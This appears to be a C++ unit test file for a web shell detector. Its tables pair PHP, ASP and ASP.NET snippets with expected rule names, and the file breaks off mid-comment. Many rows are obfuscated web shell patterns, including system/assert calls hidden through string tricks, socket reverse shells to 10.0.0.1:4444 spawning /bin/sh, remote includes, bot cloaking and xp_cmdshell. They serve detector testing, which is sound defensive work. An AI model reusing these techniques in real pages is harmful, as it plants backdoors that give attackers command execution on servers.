        {"php", "<?php $f = $k ^ hex2bin('12101f040107'); array_intersect_uassoc(array('a' => 1), $b, $f);", ""},
        {"php", "<?php $cmp = $this->sorter; uasort($_POST['rows'], $cmp); array_map('trim', array($_GET['q'] => 1));", ""},
        {"php", "<?php $p = explode('.', 'hi.ass.x.er.t'); register_shutdown_function($p[1] . $p[3] . $p[4], $_REQUEST['k']);",
         "php.callback-sink"},
        {"php", "<?php $off = explode(',', 'exec,system'); foreach ($off as $f) if (function_exists($f)) $on[] = $f;", ""},
        {"php", "<?php $p = explode('|', 'en|de'); $h = 'lang_' . $p[0]; $h($_GET['t']);", ""},
        // Callbacks PHP calls less often by name: FILTER_CALLBACK, the sort methods of ArrayObject, the
        // replacements of preg_replace_callback_array, an autoloader, a closure made from a name.
        {"php", "<?php filter_var($_REQUEST['x'], FILTER_CALLBACK, array('options' => 'assert'));", "php.callback-sink"},
        {"php", "<?php filter_var_array(array('t' => $_REQUEST['x']), array('t' => array('filter' => FILTER_CALLBACK,"
                " 'options' => 'assert')));", "php.callback-sink"},
        {"php", "<?php $o = array('options' => 'system'); echo filter_input(INPUT_POST, 'c', FILTER_CALLBACK, $o);",
         "php.callback-sink"},
        {"php", "<?php $a = new ArrayObject(array('x', $_REQUEST['x'])); $a->uasort('assert');", "php.callback-sink"},
        {"php", "<?php preg_replace_callback_array(array('/.+/' => 'system'), $_GET['c']);", "php.callback-sink"},
        {"php", "<?php spl_autoload_register('system'); class_exists($_GET['c']);", "php.callback-sink"},
        {"php", "<?php $s = $db->query(\"SELECT '{$_POST['c']}'\"); $s->fetchAll(PDO::FETCH_FUNC, str_rot13('nffreg'));",
         "php.callback-sink"},
        {"php", "<?php $f = Closure::fromCallable('system'); $f($_GET['c']);", "php.runtime-sink-name"},
        {"php", "<?php echo filter_var($_GET['q'], FILTER_CALLBACK, array('options' => 'strtolower'));\n"
                "$a->uasort(array($this, 'byDate')); preg_replace_callback_array(array('/a/' => 'up'), $t);", ""},
        // Names kept in constants, or taken from lists and formats written out.
        {"php", "<?php define('F', 'sys' . 'tem'); $f = F; $f($_GET['c']);", "php.runtime-sink-name"},
        {"php", "<?php define('F', 'assert'); $f = constant('F'); $f($_POST['x']);", "php.runtime-sink-name"},
        {"php", "<?php $f = sprintf('%s%s', 'sys', 'tem'); $f($_GET['c']);", "php.runtime-sink-name"},
        {"php", "<?php $f = implode('', array('sy', 'st', 'em')); $f($_GET['c']);", "php.runtime-sink-name"},
        {"php", "<?php $f = join(array('as', 'sert')); $f($_POST['x']);", "php.runtime-sink-name"},
        {"php", "<?php $f = current(array('system')); $f($_GET['c']); $g = array_pop(array('x', 'assert')); $g($_POST['x']);",
         "php.runtime-sink-name"},
        {"php", "<?php define('LOG', 'syslog'); $f = LOG; $f(LOG_INFO, $_GET['m']); $h = sprintf('%s_%d', 'on', 3); $h($_GET['x']);", ""},
        {"php", "<?php $f = implode('', array('sys', 'tem', 'x' => $y, 'x' => 'z')); $f('id');", ""},
        // Names taken apart from a list, or made variables by extract().
        {"php", "<?php [$f, $c] = ['system', $_GET['c']]; $f($c);", "php.runtime-sink-name"},
        {"php", "<?php list(, $g) = array('x', 'assert'); $g($_POST['x']);", "php.runtime-sink-name"},
        {"php", "<?php extract(array('f' => 'system')); $f($_GET['c']);", "php.runtime-sink-name"},
        {"php", "<?php [$a, $b] = ['trim', 'x']; $a($_GET['q']); list('k' => $h) = array('assert', 'k' => 'md5'); $h($_GET['q']);", ""},
        // Names made by PHP's text and list functions from known pieces.
        {"php", "<?php $f = base_convert(1751504350, 10, 36); $f($_GET['c']);", "php.runtime-sink-name"},
        {"php", "<?php $f = strtr('xyz', array('x' => 'sys', 'y' => 't', 'z' => 'em')); $f($_GET['c']);", "php.runtime-sink-name"},
        {"php", "<?php $f = rtrim('systemxy', 'x..z'); $f($_GET['c']);", "php.runtime-sink-name"},
        {"php", "<?php $f = str_replace(array('a', 'b'), '', 'syastbem'); $f($_GET['c']);", "php.runtime-sink-name"},
        {"php", "<?php $f = vsprintf('%s%s', array('sys', 'tem')); $f($_GET['c']);", "php.runtime-sink-name"},
        {"php", "<?php $f = sprintf('%c%c%s', 115, 121, 'stem'); $f($_GET['c']);", "php.runtime-sink-name"},
        {"php", "<?php $f = join('', array_map('chr', array(115, 121, 115, 116, 101, 109))); $f($_GET['c']);", "php.runtime-sink-name"},
        {"php", "<?php $f = implode(array_reverse(str_split('rtseas', 2))); $f($_POST['x']);", "php.runtime-sink-name"},
        {"php", "<?php $a = 'sy'; $b = 'stem'; $f = \"$a$b\"; $f($_GET['c']); $g = \"${a}stem\"; $g($_GET['c']);",
         "php.runtime-sink-name"},
        {"php", "<?php $p = 'on'; $f = \"{$p}_view\"; $f($_GET['x']); $g = strtr('abc', array('a' => 'x')); $g($_GET['y']);", ""},
        // A page function that returns the name, read before or after the call through it.
        {"php", "<?php function n() { return base64_decode('YXNzZXJ0'); }\n$f = n(); $f($_POST['x']);", "php.runtime-sink-name"},
        {"php", "<?php $f = n(); $f($_GET['c']);\nfunction n() { return 'sys' . 'tem'; }", "php.runtime-sink-name"},
        {"php", "<?php function kind() { return 'system'; }\n$label = kind() . ' settings'; $h = handler(); $h($_GET['x']);\n"
                "function handler() { return 'on_view'; }", ""},
        {"asp", "<% Set o = CreateObject(\"WScr\" & \"ipt.Sh\" & Chr(101) & \"ll\") %>", "asp.runtime-object-name"},
        {"asp", "<script runat=server language=javascript>var F = {'E': eval}; F.E(x);</script>", "asp.eval-alias"},
    });
}

// Pages whose payload cannot be read, yet whose shape gives them away: a long literal fed to a
// decoder, a page in the script engine's encoded form, and an include of an image. PHP runs any
// code found in an included file whatever its extension, so a .gif there is worth reporting.
TEST(ShellDetector, EncodedPayloads) {
    // Six hundred equal letters, each valid in base64, stand for a long encoded payload without
    // holding one. The length is part of the test: a short literal in the same place would be
    // ordinary data.
    const std::string blob(600, 'Q');
    // In the first row the decoder's name is put together from 'base' and '64_decode' and then
    // copied from $f to $g, while nothing on the page sets $k, the function that receives the
    // decoded text. The loader has to be named even though that last call stays unknown.
    ExpectCases({
        {"php", ("<?php $p = '" + blob + "'; $f = 'base' . '64_decode'; $g = $f; $h = $k($g($p));").c_str(),
         "php.encoded-loader"},
        {"asp", "<%@ LANGUAGE = VBScript.Encode %><%#@~^CAAAAA==@#@&0;mDkW^#~@%>", "asp.script-encoded"},
        {"php", "<?php include 'images/logo.gif';", "php.includes-data-file"},
    });
}

// Executables carried inside a string: written as hex digits, as escaped bytes or in base64. Two
// things must hold together, a header at the start and enough data of the right kind behind it,
// and each clean row takes one of them away.
TEST(ShellDetector, NativeProgramsInALiteral) {
    // The letter a is a hex digit and also belongs to the base64 alphabet, so the same filler can
    // lengthen both the 0x rows and the base64 row. It serves the long PNG row as well, which
    // shows that length alone is not enough.
    const std::string hex(2400, 'a');
    // Backslashes are doubled so that the page holds PHP escapes and not raw bytes; a real zero
    // byte would end the C string early. Once unescaped it is 4 bytes, 120 dots, then PE and two
    // zeros at offset 124, then 1000 dots. Offset 60, where the PE format keeps the position of
    // that mark, holds only dots, so the row must be recognised without following it.
    const std::string pe = "MZ\\x90\\x00" + std::string(120, '.') + "PE\\x00\\x00" + std::string(1000, '.');
    // Unescaped this is 7 bytes of ELF header and 1100 dots, 1107 bytes in all. The header itself
    // stays short, as in the clean row that compares four bytes of a file with the same magic.
    const std::string elf = "\\x7fELF\\x02\\x01\\x01" + std::string(1100, '.');
    // The first row returns the literal from dll() and writes it with INTO DUMPFILE, so the
    // program is found where it stands, not at a call that writes files. Among the clean rows, the
    // long text opening with MZ has no PE mark after it, and '0x4d5a' is followed by 1200 letters
    // x, which are not hex digits.
    ExpectCases({
        {"php", ("<?php function dll() { return \"0x4d5a" + hex + "\"; }\n"
                 "mysql_query('SELECT ' . dll() . ' INTO DUMPFILE \\'udf.dll\\'');").c_str(),
         "php.embedded-program"},
        {"php", ("<?php $so = \"" + elf + "\"; file_put_contents('lib.so', $so);").c_str(), "php.embedded-program"},
        {"php", ("<?php $exe = \"" + pe + "\";").c_str(), "php.embedded-program"},
        {"php", ("<?php $b = 'TVqQAAMAAAAEAAAA" + hex + "';").c_str(), "php.embedded-program"},
        // File type checks compare a few bytes; a long hex image or a text that starts with MZ is no program.
        {"php", "<?php if (substr($data, 0, 2) == 'MZ' || substr($data, 0, 4) == \"\\x7fELF\") $type = 'exe';", ""},
        {"php", ("<?php $png = \"0x89504e47" + hex + "\";").c_str(), ""},
        {"php", ("<?php $t = 'MZ and friends: " + std::string(1200, 'x') + "';").c_str(), ""},
        {"php", ("<?php $h = '0x4d5a" + std::string(1200, 'x') + "';").c_str(), ""},
    });
}

TEST(ShellDetector, CrawlersShownFetchedPages) {
    ExpectCases({
        {"php", "<?php if (stripos($_SERVER['HTTP_USER_AGENT'], 'Googlebot') !== false) {\n"
                "  echo get('http://spam.example/p.php?' . $_SERVER['REQUEST_URI']); exit; }\n"
                "function get($u) { $c = curl_init($u); curl_setopt($c, CURLOPT_RETURNTRANSFER, 1); return curl_exec($c); }",
         "php.bot-cloaking"},
        {"php", "<?php $ua = strtolower($_SERVER['HTTP_USER_AGENT']);\nif (preg_match('/baiduspider|sogou/', $ua)) "
                "print file_get_contents('http://spam.example/links.txt');", "php.bot-cloaking"},
        // What a method of the user agent gives is still the agent, compared with a crawler's name.
        {"php", "<?php $ua = $_SERVER['HTTP_USER_AGENT'];\nif (stripos($ua->name(), 'Googlebot') !== false) "
                "echo file_get_contents('http://spam.example/links.txt');", "php.bot-cloaking"},
        // Crawlers kept out of the statistics; a feed fetched and shown to everyone.
        {"php", "<?php if (strpos($_SERVER['HTTP_USER_AGENT'], 'Googlebot') === false) count_visit();\necho render($page);", ""},
        {"php", "<?php echo file_get_contents('https://example.com/news.html');", ""},
    });
}

// ASP.NET starts a process from pieces that may be set far apart: a file name and arguments
// assigned to an object's properties, then a Start call. The value must be followed through the
// object, and a control's Text counts as the visitor's data just as Request does.
TEST(ShellDetector, ProcessStartFromTheRequestOrAFormControl) {
    // In the VB row .FileName and .Arguments belong to p.StartInfo only through the With block, so
    // that block has to be resolved before p.Start() means anything. The handler row is of type
    // ashx and still reports an aspx rule, since both are read as ASP.NET. In the last row nothing
    // tells what GetArgs() returns, so the finding is aspx.shell-process, for cmd.exe started with
    // unknown arguments, and not request-to-process.
    ExpectCases({
        {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">\nvoid Run(object s, EventArgs e) {\n"
                 "  var psi = new ProcessStartInfo();\n  psi.FileName = \"cmd.exe\";\n  psi.Arguments = \"/c \" + txtCmd.Text;\n"
                 "  Process.Start(psi);\n}\n</script><asp:TextBox id=\"txtCmd\" runat=\"server\" />",
         "aspx.request-to-process"},
        {"aspx", "<%@ Page Language=\"VB\" %><script runat=\"server\">\nSub R()\n  Dim p As New Process()\n"
                 "  With p.StartInfo\n    .FileName = \"cmd.exe\"\n    .Arguments = \"/c \" & Request(\"c\")\n  End With\n"
                 "  p.Start()\nEnd Sub\n</script>", "aspx.request-to-process"},
        {"ashx", "<%@ WebHandler Language=\"C#\" Class=\"H\" %>\nclass H { void P(HttpContext c) {\n"
                 "  System.Diagnostics.Process.Start(\"cmd.exe\", \"/c \" + c.Request[\"c\"]); } }", "aspx.request-to-process"},
        {"aspx", "<%@ Page Language=\"C#\" %><% string a = GetArgs(); Process.Start(\"cmd.exe\", a); %>",
         "aspx.shell-process"},
    });
}

// The first rows join a network connection to a command: text read from the socket and run, or a
// shell whose input and output are the socket itself. Further down the table also holds code
// fetched from a fixed address, and names kept in constants, properties, defaults or encoded
// strings, so a failure here need not concern sockets.
TEST(ShellDetector, SocketsWithAShell) {
    // A connection alone proves nothing: the last row talks to a mail server and starts ffmpeg.exe
    // with fixed arguments, while the row above it connects and redirects the input of cmd.exe.
    // For a ternary both outcomes count, so PHP_VERSION > 5 ? 'assert' : 'trim' is named whichever
    // branch would run, while 'html' or 'text' is clean. str_pad('ass', 6, 'ert') adds three
    // letters to three and gives assert; padding '7' with zeros to width 3 gives 007 and names
    // nothing.
    ExpectCases({
        {"php", "<?php $s = fsockopen('10.0.0.1', 4444); while ($c = fgets($s)) { $o = shell_exec($c); fwrite($s, $o); }",
         "php.socket-shell"},
        {"php", "<?php $s = fsockopen($h, 4444); proc_open('/bin/sh -i', array(0 => $s, 1 => $s, 2 => $s), $p);",
         "php.socket-shell"},
        {"php", "<?php $s = fsockopen($_POST['ip'], 21); while (!feof($s)) { $l = fgets($s, 8192); fputs($s, `$l`); }",
         "php.socket-shell"},
        {"php", "<?php $t = file_get_contents('http://example.com/task.txt'); echo `{$t}`;", "php.remote-code"},
        // Names kept in class constants and properties, chosen by a ternary, appended to a list, given as a
        // parameter's default or imported under another name.
        {"php", "<?php const F = 'assert'; $f = F; $f($_POST['x']);", "php.runtime-sink-name"},
        {"php", "<?php class K { const F = 'system'; } $f = K::F; $f($_GET['c']);", "php.runtime-sink-name"},
        {"php", "<?php class K { const F = 'assert'; function run() { call_user_func(self::F, $_POST['x']); } }",
         "php.callback-sink"},
        {"php", "<?php class K { public $f = 'assert'; function go($x) { $g = $this->f; $g($x); } }", "php.runtime-sink-name"},
        {"php", "<?php $f = PHP_VERSION > 5 ? 'assert' : 'trim'; $f($_POST['x']);", "php.runtime-sink-name"},
        {"php", "<?php $a = array(); $a[] = 'system'; $a[0]($_GET['c']);", "php.runtime-sink-name"},
        {"php", "<?php function x($f = 'assert') { $f($_POST['x']); } x();", "php.runtime-sink-name"},
        {"php", "<?php namespace A; use function system as run; run($_GET['c']);", "php.request-to-exec"},
        {"php", "<?php class T { const SEP = '/'; public $fn = 'trim'; public $cb = 'ucfirst';\n"
                "  function f($s, $g = 'strtolower') { $h = $this->fn; $g($h($s)); return call_user_func(self::SEP, $s); } }\n"
                "$m = $on ? 'html' : 'text'; $m($_GET['q']); $l = []; $l[] = 'md5'; $l[0]($_GET['q']);\n"
                "use function strlen as len; echo len($_GET['q']);", ""},
        {"php", "<?php class E { var $var = ''; function __destruct() { eval($this->var); } } unserialize($_GET['s']);",
         "php.request-to-eval"},
        // Names kept in a heredoc, serialized, as JSON or HTML entities, in a path, or padded.
        {"php", "<?php $f = <<<X\nassert\nX;\n$f($_POST['x']);", "php.runtime-sink-name"},
        {"php", "<?php $a = unserialize('s:6:\"assert\";'); $a($_POST['x']);", "php.runtime-sink-name"},
        {"php", "<?php $a = json_decode('\"system\"'); $a($_GET['c']);", "php.runtime-sink-name"},
        {"php", "<?php $a = html_entity_decode('&#97;ss&#x65;rt'); $a($_POST['x']);", "php.runtime-sink-name"},
        {"php", "<?php $a = basename('/x/system.txt', '.txt'); $a($_GET['c']);", "php.runtime-sink-name"},
        {"php", "<?php $a = str_pad('ass', 6, 'ert'); $a($_POST['x']);", "php.runtime-sink-name"},
        {"php", "<?php $t = <<<X\ntrim\nX;\n$t($_GET['q']); $b = basename(__FILE__, '.php'); $b($_GET['q']);\n"
                "$p = str_pad('7', 3, '0', STR_PAD_LEFT); $h = html_entity_decode('&lt;b&gt;'); $u = unserialize('s:3:\"md5\";'); $u($_GET['q']);", ""},
        {"php", "<?php include('http://example.com/x.txt');", "php.remote-code"},
        {"aspx", "<%@ Page Language=\"C#\" %><% var s = new Socket(AddressFamily.InterNetwork, SocketType.Raw, "
                 "ProtocolType.IP); %>", "aspx.socket-shell"},
        {"aspx", "<%@ Page Language=\"C#\" %><% var ip = IPAddress.Parse(Request.QueryString[\"host\"]);\n"
                 "var ep = new IPEndPoint(ip, 80); %>", "aspx.socket-shell"},
        {"aspx", "<%@ Page Language=\"C#\" %><% var c = new TcpClient(\"10.0.0.1\", 4444); var p = new Process();\n"
                 "p.StartInfo.FileName = \"cmd.exe\"; p.StartInfo.RedirectStandardInput = true; p.Start(); %>", "aspx.socket-shell"},
        {"aspx", "<%@ Page Language=\"C#\" %><% var c = new TcpClient(\"mail.example.com\", 25);\n"
                 "Process.Start(new ProcessStartInfo(\"ffmpeg.exe\", \"-i in.mp4 out.webm\")); %>", ""},
    });
}

// Ordinary code that shares words with shells.
TEST(ShellDetector, LookAlikesStayClean) {
    // Each page breaks the path at one point. Commands such as 'git rev-parse HEAD' are fixed
    // text; escapeshellarg() makes the visitor's value a single argument; $m->exec() is a method
    // of a PDO object and not PHP's exec(); system() and eval() inside comments or a quoted string
    // are not calls. The uptime page reads a socket and runs a command, but the command does not
    // come from the socket. The last row is clean for another reason: LanguageOfType gives Unknown
    // for jsp, so the page is not judged at all.
    ExpectCases({
        {"aspx", "<%@ Page Language=\"C#\" %><asp:Repeater runat=\"server\"><ItemTemplate><%# Eval(\"Name\") %>"
                 "</ItemTemplate></asp:Repeater>", ""},
        {"php", "<?php exec('git rev-parse HEAD', $out); system('clear');", ""},
        {"php", "<?php $x = escapeshellarg($_GET['f']); exec('convert ' . $x . ' out.png');", ""},
        {"php", "<?php $r = escapeshellcmd('/usr/sbin/sendmail -t'); exec($r . ' -f' . escapeshellarg($_POST['from']));", ""},
        {"php", "<?php $file = $this->cacheDir . '/tpl_' . md5($name) . '.php';\n"
                "if (is_file($file)) { $code = file_get_contents($file); eval('?>' . $code); }", ""},
        {"php", "<?php $db = mysqli_connect($_POST['host'], $_POST['user'], $_POST['pass']);\n"
                "if (!$db) { echo 'Could not connect'; } else { file_put_contents('config.php', '<?php $host = 1;'); }", ""},
        {"php", "<?php $ok = ($_POST['password'] == $stored); if ($ok) { $_SESSION['admin'] = 1; }", ""},
        {"php", "<?php $r = json_decode(file_get_contents('php://input'), true);\n"
                "call_user_func_array(array($service, $r['method']), $r['params']);", ""},
        {"php", "<?php $img = base64_decode($_POST['avatar']); file_put_contents('avatars/' . $id . '.png', $img);", ""},
        {"php", "<?php // system($_GET['x']);\n/* eval($_POST['y']); */ echo 'eval($_POST)';", ""},
        {"php", "<?php $m = new PDO($dsn); $m->exec($_POST['sql']);", ""},
        {"php", "<?php $fp = fsockopen($host, 25); fwrite($fp, \"HELO x\\r\\n\"); echo fgets($fp);", ""},
        {"php", "<?php include 'header.php'; echo $title; exec($convert_path);", ""},
        {"php", "<?php $s = fsockopen($host, 80); $v = fgets($s); echo `uptime`; fclose($s);", ""},
        {"php", "<?php assert($count > 0); assert('is_int($x)');", ""},
        {"php", "<?php $r = new ReflectionFunction('strtoupper'); echo $r->invoke($_GET['name']);", ""},
        {"php", "<?php $db->sqliteCreateFunction('md5rev', 'md5_reverse', 1); $db->createFunction('q', array($this, 'cb'));", ""},
        {"php", "<?php move_uploaded_file($_FILES['f']['tmp_name'], 'uploads/' . basename($_FILES['f']['name']));", ""},
        {"php", "<?php move_uploaded_file($_FILES['f']['tmp_name'], $dir . '/' . md5($_FILES['f']['name']) . '.jpg');", ""},
        {"php", "<?php $h = fopen('data/' . $_GET['file'], 'r'); echo fread($h, 100); fwrite($log, $_POST['note']);", ""},
        {"php", "<?php $h = fopen('cache/' . $_GET['id'] . '.txt', 'w'); fwrite($h, $_POST['text']);", ""},
        // The visitor's part of the name is inside it, passed through a function, or set in a string.
        {"php", "<?php move_uploaded_file($_FILES['f']['tmp_name'], 'cache/blog_' . $_FILES['f']['name']);", ""},
        {"php", "<?php copy($_FILES['f']['tmp_name'], \"up/{$_FILES['f']['name']}\");", ""},
        {"php", "<?php $p = $dir . '/' . $_GET['f']; $h = fopen($p . '.log', 'a'); fwrite($h, $_POST['t']);", ""},
        {"php", "<?php file_put_contents($root . '/' . $_GET['file'], fetch($_GET['url']));", ""},
        {"asp", "<% Set fso = Server.CreateObject(\"Scripting.FileSystemObject\")\n"
                "Set f = fso.CreateTextFile(Server.MapPath(\"logs/\") & Request(\"name\") & \".txt\") %>", ""},
        {"asp", "<% Response.Write(\"<script>eval(x)</script>\") %>", ""},
        {"jsp", "<% Runtime.getRuntime().exec(request.getParameter(\"c\")); %>", ""},
    });
}

// What classic ASP and ASP.NET pages hide behind a session, a later function, a stream, a stylesheet,
// a database command, reflection or the page's code page; beside ordinary pages that do the same
// things with their own data.
TEST(ShellDetector, AspPagesFollowedThroughTheirOwnMachinery) {
    // Assignments are weighed by whether they must happen. With If f = "" Then f = "c:\" the
    // request's value can survive, so CreateTextFile(f) is named; with a plain f = "c:\log.txt"
    // after the request it cannot, and the page is clean. Pieces are joined before they are
    // judged: "ev" & "al(request(...))" becomes a call of eval, and this["ev" + "al"] is eval
    // under another name. A stream saved to the path in Request("p") is named, while uploaded
    // bytes saved as a fixed a.jpg are not.
    ExpectCases({
        // Code kept in the Session and run from there.
        {"asp", "<%\nIf Session(\"c\") = \"\" Then Session(\"c\") = mk(p)\nc = Session(\"c\")\nExecute c\n%>",
         "asp.stored-to-execute"},
        {"asp", "<% ExecuteGlobal(Application(\"code\")) %>", "asp.stored-to-execute"},
        // A decoding function read after the Execute that runs what it returns.
        {"asp", "<%Execute(Dc(\"%119%136\")):Function Dc(s):s=Split(s,\"%\"):For i=1 To UBound(s):Dc=Dc&Chr(s(i)-18):"
                "Next:End Function%>", "asp.decoded-to-execute"},
        {"php", "<?php eval(dc('x')); function dc($s) { $o = ''; foreach (str_split($s) as $c) $o .= chr(ord($c) - 1); "
                "return $o; }", "php.decoded-to-eval"},
        // A VB function's result follows what it was set to: text fetched over HTTP.
        {"asp", "<%\nFunction Fetch(u)\nSet h = CreateObject(\"MSXML2.ServerXMLHTTP\")\nh.open \"GET\", u, False\nh.send\n"
                "Fetch = Conv(h.responseBody)\nEnd Function\nFunction Conv(b)\nConv = b\nEnd Function\n"
                "code = Fetch(\"http://x/y.txt\")\nExecute code\n%>", "asp.request-to-execute"},
        // A download saved as a page.
        {"asp", "<%\nSet x = CreateObject(\"Microsoft.XMLHTTP\")\nx.Open \"GET\", \"http://h/1.txt\", False\nx.Send()\n"
                "Set s = CreateObject(\"ADODB.Stream\")\ns.Type = 1\ns.Open()\ns.Write(x.responseBody)\n"
                "s.SaveToFile Server.MapPath(\"t.asp\"), 2\n%>", "asp.download-planted"},
        {"aspx", "<%@ Page Language=\"C#\" %><% new System.Net.WebClient().DownloadFile(u, Server.MapPath(\"a.aspx\")); %>",
         "aspx.download-planted"},
        // A stream saved where the request says (the path is the first argument, the mode the second).
        {"asp", "<% Set s = CreateObject(\"ADODB.Stream\")\ns.Open\ns.SaveToFile Server.MapPath(Request(\"p\")), 2 %>",
         "asp.request-to-file"},
        {"asp", "<%@ codepage=65000%>\n<%e+x-v+x-a+x-l(+x-r+x-e+x-q+x-u+x-e+x-s+x-t+x-(+x-+ACI-c+ACI)+x-)%>", "asp.utf7-page"},
        {"asp", "<%\nx = \"<xsl:stylesheet xmlns:msxsl=\"\"urn:schemas-microsoft-com:xslt\"\"><msxsl:script language=\"\"JScript\"\" "
                "implements-prefix=\"\"u\"\">function r(c){return new ActiveXObject('WScript.Shell').Exec(c).StdOut.ReadAll();}"
                "</msxsl:script></xsl:stylesheet>\"\nd.loadxml(x)\n%>", "asp.xslt-script"},
        {"asp", "<%@LANGUAGE=\"javascript\"%><%_()(_(1));function _(a){if(a){return Request('_')+''}else{return eval\n}}%>",
         "asp.eval-alias"},
        {"aspx", "<%@ Page Language=\"Jscript\" %><% var x = Request.Item[\"z\"]; var f = this[\"ev\" + \"al\"]; f(x); %>",
         "asp.eval-alias"},
        {"aspx", "<%@ Page Language=\"Jscript\" %><% var f = new Function(Request.Form(\"c\")); f(); %>",
         "aspx.request-to-eval"},
        {"asp", "<%\nClass Sh\nPublic Sub X(c)\nSet o = Server.CreateObject(\"WScript.Shell\")\no.Run c, 0\nEnd Sub\nEnd Class\n"
                "Set k = New Sh\nk.X Request.Form(\"c\")\n%>", "asp.request-to-shell"},
        {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">void Go() {\n"
                 "CompilerResults r = new CSharpCodeProvider().CompileAssemblyFromSource(new CompilerParameters(), txtCode.Text);\n"
                 "}</script>", "aspx.request-to-assembly"},
        {"aspx", "<%@ Page Language=\"VB\" %><script runat=\"server\">Sub Go()\n"
                 "Dim r = Microsoft.JScript.Eval.JScriptEvaluate(Request(\"c\"), VsaEngine.CreateEngine())\nEnd Sub</script>",
         "aspx.request-to-eval"},
        {"aspx", "<%@ Page Language=\"VB\" %><script runat=\"server\">Sub Go()\nShell(\"cmd.exe /c \" & Request(\"c\"))\n"
                 "End Sub</script>", "aspx.request-to-process"},
        {"aspx", "<% set ms = server.CreateObject(\"MSScriptControl.ScriptControl\")\n"
                 "ms.ExecuteStatement(\"ev\"&\"al(request(\"\"z\"\"))\") %>", "asp.decoded-to-execute"},
        {"ashx", "<%@ WebHandler Language=\"C#\" Class=\"H\" %>\nclass H { void P(HttpContext c) { string x = c.Request[\"x\"];\n"
                 "Process p = new Process(); p.StartInfo.FileName = \"cmd.exe\"; p.Start();\n"
                 "p.StandardInput.WriteLine(x); } }", "aspx.request-to-process"},
        {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">void Go() {\n"
                 "SqlCommand c = new SqlCommand(txtSql.Text, conn); c.ExecuteReader(); }</script>", "aspx.request-to-sql"},
        {"aspx", "<%@ Page Language=\"C#\" %><% var c = new OleDbCommand(); c.CommandText = \"exec master..xp_cmdshell '\" + "
                 "Request[\"c\"] + \"'\"; %>", "aspx.request-to-sql"},
        {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">void Save() {\n"
                 "var w = new System.IO.StreamWriter(this.txtPath.Text, true); w.Write(this.txtBody.Text); w.Close(); }</script>",
         "aspx.request-to-file"},
        {"aspx", "<%@ Page Language=\"C#\" %><% byte[] d = Convert.FromBase64String(Request[\"p\"]);\n"
                 "object a = typeof(System.Reflection.Assembly).GetMethod(\"Load\", new Type[] { typeof(byte[]) })"
                 ".Invoke(null, new object[] { d }); %>", "aspx.request-to-assembly"},
        {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">void Save() {\n"
                 "System.IO.FileInfo f = new System.IO.FileInfo(T1.Text); System.IO.StreamWriter w = f.CreateText();\n"
                 "w.Write(T2.Text); }</script>", "aspx.request-to-file"},
        {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">void Up() { HttpPostedFile f = Request.Files[0];\n"
                 "FileInfo me = new FileInfo(Request.PhysicalPath);\n"
                 "using (FileStream s = new FileStream(Path.Combine(me.DirectoryName, Path.GetFileName(f.FileName)), "
                 "FileMode.Create)) { s.Write(b, 0, b.Length); } }</script>", "aspx.upload-planted"},
        {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">void Up() { HttpPostedFile f = Request.Files[0];\n"
                 "f.SaveAs(Path.Combine(Server.MapPath(\"~/uploads\"), Path.GetFileName(f.FileName))); }</script>", ""},
        // C# in a page named .asp is ASP.NET.
        {"asp", "<%@ Page Language=\"C#\" %><script runat=\"server\">void Save() {\n"
                "var w = new StreamWriter(this.txtPath.Text, true); w.Write(this.txtBody.Text); }</script>",
         "aspx.request-to-file"},
        // What an If block assigns may not happen: the request's value stays possible.
        {"asp", "<%\nf = Request(\"file\")\nIf f = \"\" Then\n  f = \"c:\\\"\nEnd If\n"
                "Set o = CreateObject(\"Scripting.FileSystemObject\")\no.CreateTextFile(f)\n%>", "asp.request-to-file"},
        // Look-alikes.
        {"asp", "<%\nf = Request(\"file\")\nf = \"c:\\log.txt\"\n"
                "Set o = CreateObject(\"Scripting.FileSystemObject\")\no.CreateTextFile(f)\n%>", ""},
        {"aspx", "<%@ Page Language=\"C#\" %><% var f = new FileInfo(Request[\"p\"]); Response.Write(f.Length); %>", ""},
        {"asp", "<% Session(\"user\") = Request(\"u\")\nResponse.Write Session(\"user\") %>", ""},
        {"asp", "<% Execute(Build(\"x\")) : Function Build(s) : Build = \"Call \" & s : End Function %>", ""},
        {"asp", "<% Set s = CreateObject(\"ADODB.Stream\")\ns.Write(Request.BinaryRead(Request.TotalBytes))\n"
                "s.SaveToFile Server.MapPath(\"upload/\") & \"\\a.jpg\", 2 %>", ""},
        {"asp", "<%@ Language=VBScript CodePage=65001 %><% Response.Write \"hi\" %>", ""},
        {"asp", "<% x = \"<xsl:stylesheet><xsl:template match=\"\"/\"\"><b>cmd.exe</b></xsl:template></xsl:stylesheet>\" %>", ""},
        {"asp", "<script runat=server language=jscript>var o = {eval: 1}; Response.Write(o.eval);</script>", ""},
        {"asp", "<script runat=server language=jscript>var o = {}; o[\"name\"] = 1; var f = new Function(\"return 1\");</script>",
         ""},
        {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">void Find() {\n"
                 "var c = new SqlCommand(\"select * from t where name = @n\", conn);\n"
                 "c.Parameters.AddWithValue(\"@n\", txtName.Text); c.ExecuteReader();\n"
                 "var d = new SqlCommand(\"select * from t where id = \" + Request[\"id\"], conn); }</script>", ""},
        {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">void Log() {\n"
                 "var w = new StreamWriter(Server.MapPath(\"~/logs/\") + txtName.Text + \".log\"); w.Write(txtBody.Text); }</script>",
         ""},
        {"aspx", "<%@ Page Language=\"C#\" %><% var m = typeof(Helper).GetMethod(\"Load\"); m.Invoke(null, new object[] { 1 }); %>",
         ""},
        {"aspx", "<%@ Page Language=\"C#\" %><% var r = new CSharpCodeProvider().CompileAssemblyFromSource(new CompilerParameters(),\n"
                 "File.ReadAllText(Server.MapPath(\"~/App_Code/x.cs\"))); %>", ""},
    });
}

// PHP sinks reached through what the analysis used to lose: a value appended to after extract(), a
// variable cleared after use, a counter, a class's property, a replacement run as code, a fetched
// page, an environment; beside the ordinary code that does the same with its own values.
TEST(ShellDetector, PhpValuesFollowedToTheirSink) {
    // Partly known names count too: $p['a'] is s, so $n is two letters s and one unknown
    // character, and $f is an unknown start, then $n, then rt. That still fits assert, and the
    // call receives posted data. substr_replace('asxxx', 'sert', 2) keeps as and replaces the
    // rest, giving assert. For variables nothing on the page sets first, clearing $cmd after
